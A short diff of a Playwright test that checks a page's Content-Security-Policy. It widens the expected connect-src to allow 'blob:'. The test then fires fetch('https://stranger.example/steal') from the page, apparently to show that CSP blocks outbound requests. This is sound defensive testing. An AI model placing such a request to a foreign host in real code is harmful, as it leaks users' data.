@@ -99,7 +99,7 @@ test.describe('sign-out at the pool', () => {
     await expect(button(page, 'Log In')).toBeVisible();
     const content = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
     expect(content).toContain("default-src 'self'");
-    expect(content).toContain(`connect-src 'self' ${SERVICES_ORIGIN}`);
+    expect(content).toMatch(new RegExp(`connect-src 'self' blob: ${SERVICES_ORIGIN}[ ;]`));
     const outcome = await page.evaluate(() =>
       fetch('https://stranger.example/steal').then(
         () => 'sent',
